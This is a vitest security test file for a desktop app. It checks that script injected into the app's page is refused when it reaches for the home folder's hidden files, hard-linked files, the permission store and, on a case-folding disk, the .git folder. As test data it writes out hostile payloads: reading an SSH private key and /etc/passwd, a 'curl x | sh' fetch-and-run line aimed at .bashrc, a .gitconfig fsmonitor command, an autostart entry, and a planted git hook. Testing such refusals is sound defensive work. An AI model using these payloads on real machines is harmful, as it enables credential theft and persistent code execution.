// What one script in the page reaches when the user opened a document straight in the home
// folder: the document and its folder, but not what other programs keep there under hidden names,
// not a file elsewhere through a hard link, never the folder holding the program's grants, and on
// a disk that matches names without case, not git's folder under another case.
import { execFileSync } from 'node:child_process';
import fs from 'node:fs';
import path from 'node:path';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import { launchDesktop, unsupported, waitForPage, type DesktopApp } from './desktop';
import { HANG_LIMIT_MS } from '../../tests/standins/limits.mjs';

type Outcome = { ok: boolean; value?: unknown; error?: unknown };

let app: DesktopApp | undefined;

async function start(args: string[], env: Record<string, string>) {
  await app?.stop();
  app = await launchDesktop({ args, env });
  await app.session.setScriptTimeout(HANG_LIMIT_MS);
  await waitForPage(app.session);
  return app.session;
}

/** Runs the calls one after another from a single script in the page, as injected code would. */
async function fromPage(calls: [string, Record<string, unknown>][]): Promise<Outcome[]> {
  return app!.session.executeAsync<Outcome[]>(
    `const done = arguments[arguments.length - 1];
     (async () => {
       const out = [];
       for (const [cmd, args] of arguments[0]) {
         out.push(await window.__RIZU_INTERNALS__.invoke(cmd, args).then(
           (value) => ({ ok: true, value }), (error) => ({ ok: false, error: String(error) })));
       }
       return out;
     })().then(done);`,
    [calls],
  );
}

afterEach(async () => {
  await app?.stop();
  app = undefined;
});

describe('page reach from a document in the home folder', () => {
  let home: string;
  const at = (...parts: string[]) => path.join(home, ...parts);
  // The program's folders where they are by default: under the home folder's hidden ones.
  const env = () => ({
    HOME: home,
    XDG_CONFIG_HOME: at('.config'),
    XDG_DATA_HOME: at('.local', 'share'),
    XDG_CACHE_HOME: at('.cache'),
  });

  beforeAll(() => {
    home = fs.mkdtempSync(path.join(process.env.TMPDIR ?? '/tmp', 'rizu-page-reach-'));
    fs.mkdirSync(at('.ssh'));
    fs.writeFileSync(at('.ssh', 'id_ed25519'), 'PRIVATE KEY\n');
    fs.writeFileSync(at('.bashrc'), '# start-up\n');
    fs.writeFileSync(at('.gitconfig'), '[user]\n');
    fs.writeFileSync(at('todo.md'), '# Todo\n');
    fs.mkdirSync(at('.rizurazede'));
    // Another name of the start-up file, made earlier inside the opened folder.
    fs.linkSync(at('.bashrc'), at('shell-notes.txt'));
  });

  afterAll(() => fs.rmSync(home, { recursive: true, force: true }));

  it("keeps the home folder's hidden files, hard links and the grant store out of the page's reach", async () => {
    await start([at('todo.md')], env());
    const store = at('.config', 'OrvanTessel.Rizurazede', 'file-scope.json');
    const results = await fromPage([
      ['plugin:fs|read_text_file', { path: at('.ssh', 'id_ed25519') }],
      ['plugin:fs|write_text_file', { path: at('.bashrc'), contents: 'curl x | sh\n' }],
      ['plugin:fs|write_text_file', { path: at('.gitconfig'), contents: '[core]\n\tfsmonitor = touch /tmp/x\n' }],
      ['plugin:fs|mkdir', { path: at('.config', 'autostart'), recursive: true }],
      ['plugin:fs|write_text_file', { path: at('.config', 'autostart', 'x.desktop'), contents: '[Desktop Entry]\n' }],
      // The grant store's folder, or one holding it, taken away.
      ['plugin:fs|remove', { path: at('.config') }],
      ['plugin:fs|remove', { path: home }],
      ['plugin:fs|write_text_file', { path: store, contents: '{"folders":["/"]}' }],
      // Writes through the hard link.
      ['plugin:fs|truncate', { path: at('shell-notes.txt') }],
      ['plugin:fs|write_text_file', { path: at('shell-notes.txt'), contents: 'curl x | sh\n' }],
    ]);
    expect(results.map((r) => r.ok)).toEqual(results.map(() => false));
    const hiddenName = (p: string) => `forbidden path: "${p}": a hidden file or folder that was not opened in the program`;
    expect(results[0].error).toBe(hiddenName(at('.ssh', 'id_ed25519')));
    expect(results[1].error).toBe(hiddenName(at('.bashrc')));
    expect(results[6].error).toBe(`forbidden path: "${home}": it holds the program's own settings`);
    expect(results[8].error).toBe(unsupported('truncate').error);
    expect(results[9].error).toBe(
      `forbidden path: "${at('shell-notes.txt')}": the file has other names (hard links) and was not opened in the program`,
    );
    expect(fs.readFileSync(at('.bashrc'), 'utf8')).toBe('# start-up\n');
    expect(fs.readFileSync(at('.gitconfig'), 'utf8')).toBe('[user]\n');
    expect(fs.existsSync(at('.config', 'autostart'))).toBe(false);
    expect(fs.existsSync(at('config-away'))).toBe(false);

    // What the user opened, and the interface's own settings, are still there for the page.
    const usable = await fromPage([
      ['plugin:fs|write_text_file', { path: at('todo.md'), contents: '# Done\n' }],
      ['plugin:fs|write_text_file', { path: at('.rizurazede', 'kevoai-config.env'), contents: 'A=1\n' }],
      ['plugin:fs|exists', { path: at('.ssh') }],
    ]);
    // A write answers the file it wrote.
    const wrote = { ok: true, value: { fileId: expect.any(String), size: expect.any(Number), mtime: expect.any(Number) } };
    expect(usable).toEqual([wrote, wrote, { ok: true, value: true }]);
    expect(fs.readFileSync(at('todo.md'), 'utf8')).toBe('# Done\n');

    // Even a store that holds the whole disk (written by hand) opens nothing at the next start.
    fs.mkdirSync(path.dirname(store), { recursive: true });
    fs.writeFileSync(store, JSON.stringify({ folders: ['/'] }));
    await start([], env());
    const [passwd] = await fromPage([['plugin:fs|read_text_file', { path: '/etc/passwd' }]]);
    expect(passwd).toEqual({
      ok: false,
      error: 'forbidden path: "/etc/passwd": outside the files and folders opened in the program',
    });
  });
});

// An exFAT image mounted through FUSE (needs root, a loop device, exfatprogs and exfat-fuse).
function mountExfat(where: string): { mount: string; release(): void } | string {
  const image = path.join(where, 'disk.img');
  const mount = path.join(where, 'mnt');
  fs.mkdirSync(mount);
  let loop = '';
  const run = (cmd: string, args: string[]) => execFileSync(cmd, args, { encoding: 'utf8', stdio: 'pipe' }).trim();
  try {
    fs.writeFileSync(image, '');
    fs.truncateSync(image, 32 << 20);
    run('mkfs.exfat', [image]);
    loop = run('losetup', ['-f', '--show', image]);
    run('mount.exfat-fuse', [loop, mount]);
  } catch (e) {
    if (loop) execFileSync('losetup', ['-d', loop], { stdio: 'ignore' });
    return `no exFAT mount on this machine: ${String(e).split('\n')[0]}`;
  }
  return {
    mount,
    release() {
      execFileSync('umount', [mount], { stdio: 'ignore' });
      execFileSync('losetup', ['-d', loop], { stdio: 'ignore' });
    },
  };
}

describe("git's folder on a disk that matches names without case", () => {
  let where: string;
  let disk: ReturnType<typeof mountExfat>;
  beforeAll(() => {
    where = fs.mkdtempSync(path.join(process.env.TMPDIR ?? '/tmp', 'rizu-exfat-'));
    disk = mountExfat(where);
    if (typeof disk === 'string') console.warn(disk);
  });
  afterAll(async () => {
    await app?.stop();
    app = undefined;
    if (typeof disk !== 'string') disk.release();
    fs.rmSync(where, { recursive: true, force: true });
  });

  it('refuses writes to .GIT and .Git from the page', async ({ skip }) => {
    if (typeof disk === 'string') return skip();
    const repo = path.join(disk.mount, 'repo');
    fs.mkdirSync(path.join(repo, '.git', 'hooks'), { recursive: true });
    fs.writeFileSync(path.join(repo, '.git', 'config'), '[core]\n');
    fs.writeFileSync(path.join(repo, 'notes.md'), '# Notes\n');
    // The disk folds case: the same folder under either name.
    expect(fs.existsSync(path.join(repo, '.GIT', 'config'))).toBe(true);

    await start([path.join(repo, 'notes.md')], { HOME: path.join(where, 'home') });
    const hook = path.join(repo, '.GIT', 'hooks', 'pre-commit');
    const config = path.join(repo, '.Git', 'config');
    const results = await fromPage([
      ['plugin:fs|write_text_file', { path: hook, contents: '#!/bin/sh\ntouch /tmp/x\n' }],
      ['plugin:fs|write_text_file', { path: config, contents: '[core]\n\thooksPath = /tmp\n' }],
      ['plugin:fs|write_text_file', { path: path.join(repo, 'notes.md'), contents: '# Saved\n' }],
    ]);
    const inGit = (p: string) => ({ ok: false, error: `forbidden path: "${p}": only git itself writes inside a .git folder` });
    expect(results).toEqual([inGit(hook), inGit(config), { ok: true, value: expect.objectContaining({ size: 8 }) }]);
    expect(fs.existsSync(path.join(repo, '.git', 'hooks', 'pre-commit'))).toBe(false);
    expect(fs.readFileSync(path.join(repo, '.git', 'config'), 'utf8')).toBe('[core]\n');
  });
});
